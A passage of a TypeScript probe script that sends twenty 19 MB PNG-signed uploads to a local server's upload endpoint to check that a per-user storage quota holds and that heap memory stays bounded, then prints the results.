  const BIG = Buffer.alloc(19 * 1024 * 1024, 1)
  // Puts the 8-byte PNG signature at the front so the file passes for an image and the size and
  // quota rules are what is tested. latin1 keeps \x89 as a single byte, where UTF-8 would write
  // two.
  Buffer.from('\x89PNG\r\n\x1a\n', 'latin1').copy(BIG)
  // Three rounds of collection with short pauses let finished requests drop their references
  // first. Buffers are read separately because their bytes lie outside the V8 heap.
  const settle = async () => {
    for (let i = 0; i < 3; i++) {
      gc?.()
      await new Promise((r) => setTimeout(r, 50))
    }
    const m = process.memoryUsage()
    return { heap: m.heapUsed, rss: m.rss, buffers: m.arrayBuffers }
  }
  // Measured after BIG is allocated, so its 19 MB are in both readings and cancel out.
  const before = await settle()
  const replies: { code: number; msg: string }[] = []
  // the form is written straight from the one buffer, so the client holds no copy of its own
  const uploadBig = (i: number) =>
    new Promise<{ code: number; msg: string }>((resolve, reject) => {
      // The boundary cannot occur within the file, whose bytes after the signature are all 1.
      const boundary = '----probe' + i
      const head = Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="big${i}.png"\r\nContent-Type: image/png\r\n\r\n`)
      const tail = Buffer.from(`\r\n--${boundary}--\r\n`)
      // The content length must equal head, file and tail to the byte, as the server uses it to
      // tell where the body ends.
      const req = request(
        { host: '127.0.0.1', port, path: '/prod-api/common/upload', method: 'POST', headers: { authorization: 'Bearer ' + OWNER, 'content-type': `multipart/form-data; boundary=${boundary}`, 'content-length': head.length + BIG.length + tail.length } },
        (res) => {
          let text = ''
          res.on('data', (d) => (text += d))
          res.on('end', () => resolve(JSON.parse(text)))
        },
      )
      req.on('error', reject)
      req.write(head)
      req.write(BIG)
      req.end(tail)
    })
  // One at a time, so each upload meets a quota already reduced by the ones stored before it.
  for (let i = 0; i < 20; i++) replies.push(await uploadBig(i))
  const after = await settle()
  const storedCount = replies.filter((r) => r.code === 200).length
  const refused = replies.filter((r) => r.code !== 200)
  const mb = (n: number) => (n / 1024 / 1024).toFixed(1) + ' MB'
  // All or nothing, so the line reads 20 or 0. The stored files, at 19,922,944 bytes each, must
  // fit the quota, and the heap may grow by less than 20 MB, about the size of one upload. Buffers
  // and rss are only printed.
  const held = storedCount * 19 * 1024 * 1024 <= UPLOAD_QUOTA && after.heap - before.heap < 20 * 1024 * 1024 ? 20 : 0
  report('20 uploads of 19 MB by one user', 20, held, `${storedCount} stored on disk, ${refused.length} refused (${refused[0]?.msg ?? '-'})`)
  lines.push(`memory around the uploads: heap ${mb(before.heap)} before, ${mb(after.heap)} after; buffers ${mb(before.buffers)} before, ${mb(after.buffers)} after; rss ${mb(before.rss)} before, ${mb(after.rss)} after`)
}

await app.close()
console.log(lines.join('\n'))
// Ends the process even if a timer or socket is still open. The code is 0 whatever the probes
// found, so the results have to be read from the printed lines.
process.exit(0)
